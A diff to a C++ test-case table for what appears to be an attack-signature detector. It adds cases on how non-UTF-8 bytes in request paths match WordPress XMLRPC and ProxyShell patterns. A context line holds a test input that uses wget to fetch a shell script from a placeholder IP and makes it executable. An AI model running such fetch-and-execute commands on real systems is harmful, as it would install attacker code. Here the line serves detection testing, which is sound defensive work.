@@ -71,6 +71,11 @@ const Case kCases[] = {
      {},
      {},
      {"Laravel Ignition RCE", "Spring Boot Actuator", "WordPress XMLRPC"}},
+    // "." takes one character; a byte that is not UTF-8 counts as one.
+    {"GET /xmlrpc\xffphp", 80, "exploit", {}, {}, {"WordPress XMLRPC"}},
+    {"GET /xmlrpc\xc3\xa9php", 80, "exploit", {}, {}, {"WordPress XMLRPC"}},
+    {"GET /xmlrpc\xff\xffphp", 80, "scan"},
+    {"/autodiscover/autodiscover\x80xml", 443, "exploit", {}, {}, {"ProxyShell"}},
     // Pattern order: first table that matches wins.
     {"cd /tmp; wget http://198.51.100.7/x.sh; chmod +x x.sh",
      12345,
